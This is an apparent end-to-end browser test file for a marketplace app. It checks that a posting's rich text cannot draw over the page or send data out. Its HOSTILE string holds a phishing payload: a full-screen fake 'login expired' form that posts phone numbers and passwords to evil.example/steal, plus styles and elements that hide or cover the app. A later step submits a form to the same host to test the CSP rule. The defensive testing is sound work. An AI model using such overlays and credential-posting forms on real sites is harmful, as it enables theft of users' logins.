import { openApp, top, waitTop, assert, equal, settled } from '../helpers.mjs'

// A member-written posting text that tries to draw a sign-in box of its own over the app and post what is typed.
const HOSTILE = [
  '<p style="color:#e4393c;font-size:15px">亚麻布现货<b>充足</b></p>',
  '<style>.van-nav-bar{display:none}body{background:red}</style>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">登录已失效，请重新登录',
  '<form action="https://evil.example/steal" method="post"><input name="phone" placeholder="手机号"><input type="password" name="pwd"><button>登录</button></form></div>',
  '<p style="position:relative;top:-600px;z-index:99999">盖住标题</p>',
  '<div style="margin-top:-900px;height:20px;background:#000">上移</div>',
  '<svg width="10" height="10"><rect style="position:fixed" x="0" y="0" width="2000" height="2000" fill="red"/></svg>',
].join('')

export const journeys = [
  {
    name: 'rich text: a hostile posting text draws nothing outside its block and posts nothing',
    async run(page, { base }) {
      const outside = []
      page.on('request', (r) => { if (r.url().includes('evil.example')) outside.push(r.url()) })
      await page.addInitScript((hostile) => {
        if (window !== window.top) return
        // the demo backend replaces fetch: its posting detail reply gets the hostile text
        const original = window.fetch
        let inner = original
        const wrapped = async (input, init) => {
          const res = await inner(input, init)
          const url = typeof input === 'string' ? input : input.url ?? String(input)
          if (!url.includes('querySupDemDetails')) return res
          const body = await res.json()
          if (body?.data?.data) body.data.data.detailInfo = hostile
          return new Response(JSON.stringify(body), { status: res.status, headers: { 'content-type': 'application/json' } })
        }
        Object.defineProperty(window, 'fetch', { configurable: true, get: () => (inner === original ? original : wrapped), set: (f) => { inner = f } })
        window.__csp = []
        addEventListener('securitypolicyviolation', (e) => window.__csp.push(e.violatedDirective))
      }, HOSTILE)
      await openApp(page, base, { hash: '#/goodsDetail/frontAnnouncement?supDemId=SD1003&supDemClass=x' })
      await waitTop(page, 'goodsDetail/frontAnnouncement')
      const detail = top(page).locator('.detail')
      await detail.getByText('亚麻布现货').waitFor()
      await settled(page)
      if (process.env.E2E_SHOTS) await page.screenshot({ path: `${process.env.E2E_SHOTS}/rich-text-hostile.png` })

      const found = await page.evaluate(() => {
        const box = [...document.querySelectorAll('.page-frame')].filter((f) => getComputedStyle(f).display !== 'none').pop().querySelector('.detail')
        const r = box.getBoundingClientRect()
        const hits = []
        // every point of the screen outside the text's block shows something else than the text
        for (let y = 2; y < innerHeight; y += 12) {
          for (let x = 2; x < innerWidth; x += 12) {
            if (x >= r.left && x <= r.right && y >= r.top && y <= r.bottom) continue
            const el = document.elementFromPoint(x, y)
            if (el && box.contains(el)) hits.push([x, y])
          }
        }
        return {
          hits: hits.length,
          fields: box.querySelectorAll('form, input, button, style').length,
          navShown: getComputedStyle(document.querySelector('.van-nav-bar') ?? document.body).display !== 'none',
          background: getComputedStyle(document.body).backgroundColor,
        }
      })
      equal(found.hits, 0, 'points outside the text\'s block that show the text')
      equal(found.fields, 0, 'forms, fields and style sheets in the text')
      assert(found.navShown && found.background !== 'rgb(255, 0, 0)', 'the text\'s style sheet changed the app')

      // a form put on the page by any other way is not sent away either
      await page.evaluate(() => {
        const f = document.createElement('form')
        f.action = 'https://evil.example/steal'
        f.method = 'post'
        f.target = '_self'
        document.body.appendChild(f)
        f.submit()
      })
      await page.waitForFunction(() => window.__csp.includes('form-action'))
      await page.waitForTimeout(200)
      equal(outside.length, 0, 'requests to the outside host')
      await waitTop(page, 'goodsDetail/frontAnnouncement')
    },
  },
]
